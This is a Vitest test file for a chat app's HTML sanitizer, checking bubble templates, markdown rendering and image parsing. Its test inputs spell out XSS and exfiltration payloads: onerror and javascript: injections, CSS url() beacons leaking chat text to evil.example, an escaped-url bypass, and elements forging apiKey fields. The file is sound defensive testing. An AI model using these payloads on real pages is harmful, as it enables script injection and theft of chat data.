// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { fillBubbleText, isSafeImageSrc, parseDrawableImage, parseStoredImage } from './sanitize';
import { sanitizeBubbleTemplate, sanitizeBubbleTemplateFragment, sanitizeMarkdownHtml } from './purify';
import { renderMarkdown } from './markdown';
import { escapeHtml } from './escape';

describe('bubble template profile', () => {
  it('keeps inline styles and data:image pictures', () => {
    const html =
      '<div style="border-radius:12px;background:#fce"><img src="data:image/png;base64,iVBORw0KGgo=" alt="s">{{BUBBLE_TEXT}}</div>';
    const out = sanitizeBubbleTemplate(html);
    expect(out).toContain('style="border-radius:12px;background:#fce"');
    expect(out).toContain('src="data:image/png;base64,iVBORw0KGgo="');
    expect(out).toContain('{{BUBBLE_TEXT}}');
  });

  it.each([
    ['<script>alert(1)</script><b>x</b>', /script/i],
    ['<img src=x onerror="alert(1)">', /onerror/i],
    ['<iframe src="https://evil.example"></iframe>', /iframe/i],
    ['<form action="https://evil.example"><input name=a></form>', /form|input/i],
    ['<style>body{display:none}</style><p>x</p>', /<style/i],
    ['<a href="javascript:alert(1)">x</a>', /javascript:/i],
    ['<img src="data:text/html;base64,PHNjcmlwdD4=">', /data:text/i],
    ['<img src="https://evil.example/p.gif">', /evil/],
    ['<img src="{{BUBBLE_TEXT}}">', /BUBBLE_TEXT/],
    ['<div style="background:url(https://evil.example/?t={{BUBBLE_TEXT}})">x</div>', /BUBBLE_TEXT|evil/],
    ['<div style="background-image: url(\'//evil.example/a\')">x</div>', /evil/],
    ['<div style="background-image: \\75 rl(https://evil.example/a)">x</div>', /evil/],
    ['<div style="background-image: image-set(\'https://evil.example/a\' 1x)">x</div>', /evil/],
    ['<table background="https://evil.example/a"><tr><td>x</td></tr></table>', /evil/],
    ['<svg><rect fill="url(https://evil.example/p.svg#a)" /></svg>', /evil/],
    ['<a href="https://evil.example" style="position:fixed;inset:0">点我</a>', /<a|href|evil/],
    ['<video poster="https://evil.example/p.png"></video>', /evil/],
    ['<data id="chatInput" value="forged"></data><p name="apiKey">x</p>', /id=|name=/],
  ])('removes the unsafe part of %s', (html, unsafe) => {
    expect(sanitizeBubbleTemplate(html)).not.toMatch(unsafe);
  });

  it('keeps what the designer writes: gradients, local pictures, positions', () => {
    const html =
      '<div class="message-content" style="position: relative; padding: 8px 12px; background: linear-gradient(135deg, rgba(255, 0, 0, 1), rgba(0, 0, 255, 1));">' +
      '<span class="bubble-text" style="position: relative; z-index: 10; color: #333;">{{BUBBLE_TEXT}}</span></div>' +
      '<img class="sticker-1" style="position: absolute; width: 40px; height: 40px; right: -12px; top: -10px; z-index: 11;" src="data:image/png;base64,iVBORw0KGgo=" alt="sticker">' +
      '<div style="background: url(data:image/png;base64,iVBORw0KGgo=)">b</div>';
    expect(sanitizeBubbleTemplate(html)).toBe(html);
  });

  it('puts the text in as a text node at the first placeholder in text only', () => {
    const nodes = sanitizeBubbleTemplateFragment('<b title="{{BUBBLE_TEXT}}">前{{BUBBLE_TEXT}}后</b><i>{{BUBBLE_TEXT}}</i>');
    expect(fillBubbleText(nodes, document.createTextNode('<img src=x onerror=alert(1)>'))).toBe(true);
    const holder = document.createElement('div');
    holder.append(nodes);
    expect(holder.innerHTML).toBe('<b>前&lt;img src=x onerror=alert(1)&gt;后</b><i>{{BUBBLE_TEXT}}</i>');
    expect(holder.querySelector('img')).toBeNull();
  });
});

describe('parseDrawableImage', () => {
  const saved = (src: string) => src === 'https://img.example/saved.png';
  const converterForm = '<img src="https://lovemo.example/s.png" alt="开心" style="max-width: 150px; border-radius: 8px;">';
  it.each([
    ['<img src="data:image/png;base64,iVBO" alt="a">', true, true],
    ['<img src="blob:https://app.example/1">', true, true],
    ['<img src="https://img.example/saved.png">', true, true],
    [converterForm, true, false],
    ['<img src="https://evil.example/?chat=secret">', false, false],
    ['<img src="https://evil.example/x.png" alt="开心" style="max-width: 150px;">', false, false],
    ['<img src=https://evil.example/x.png>', false, false],
  ])('%s → drawn %s when converted, %s when a model wrote it', (text, converted, written) => {
    expect(parseDrawableImage(text, saved, true) !== null).toBe(converted);
    expect(parseDrawableImage(text, saved, false) !== null).toBe(written);
  });
});

describe('markdown profile', () => {
  it('renders ordinary text markup and drops the rest', () => {
    const html = renderMarkdown(
      '## 标题\n\n- 一\n- **二**\n\n<img src=x onerror=alert(1)><script>x()</script>[链接](https://example.com)',
    );
    expect(html).toContain('<h2>标题</h2>');
    expect(html).toContain('<strong>二</strong>');
    expect(html).toContain('href="https://example.com"');
    expect(html).toContain('rel="noopener noreferrer"');
    expect(html).not.toMatch(/<img|<script|onerror/);
  });

  it('drops styles and non-web links', () => {
    const out = sanitizeMarkdownHtml('<p style="position:fixed">a</p><a href="javascript:x()">b</a>');
    expect(out).not.toMatch(/style=|javascript:/);
  });
});

describe('parseStoredImage', () => {
  it.each([
    ['<img src="https://example.com/a.png">', { src: 'https://example.com/a.png', alt: '' }],
    ["<img class='sticker' src='data:image/gif;base64,R0lG' alt='开心'/>", { src: 'data:image/gif;base64,R0lG', alt: '开心' }],
    ['  <img src="blob:https://x/1" >  ', { src: 'blob:https://x/1', alt: '' }],
    ['<img src="https://e.com/a.png?x=1&amp;y=2">', { src: 'https://e.com/a.png?x=1&y=2', alt: '' }],
    [
      '<img src="https://e.com/a&quot;b.png" alt="&quot; onerror=&quot;x" style="max-width: 150px; border-radius: 8px;">',
      { src: 'https://e.com/a"b.png', alt: '" onerror="x' },
    ],
  ])('accepts %s', (text, expected) => {
    expect(parseStoredImage(text)).toEqual(expected);
  });

  it.each([
    '<img src="javascript:alert(1)">',
    '<img src="x" onerror="alert(1)">',
    '<img src="https://e.com/a.png"><script></script>',
    'hello <img src="https://e.com/a.png">',
    '<img src="data:text/html,<b>">',
    '<img>',
    '<svg onload=alert(1)>',
  ])('refuses %s', (text) => {
    expect(parseStoredImage(text)).toBeNull();
  });

  it('checks image addresses by scheme', () => {
    expect(isSafeImageSrc('http://a.b/c.jpg')).toBe(true);
    expect(isSafeImageSrc('file:///etc/passwd')).toBe(false);
    expect(isSafeImageSrc('data:image/svg+xml;base64,PHN2Zz4=')).toBe(true);
  });
});

describe('escapeHtml', () => {
  it.each([
    ["a<b & 'c'", 'a&lt;b &amp; &#039;c&#039;'],
    ['&lt;', '&amp;lt;'],
    ['"q"', '&quot;q&quot;'],
    ['平常文字', '平常文字'],
    [null, ''],
    [undefined, ''],
    [42, '42'],
  ])('%j → %j', (input, expected) => {
    expect(escapeHtml(input)).toBe(expected);
  });
});
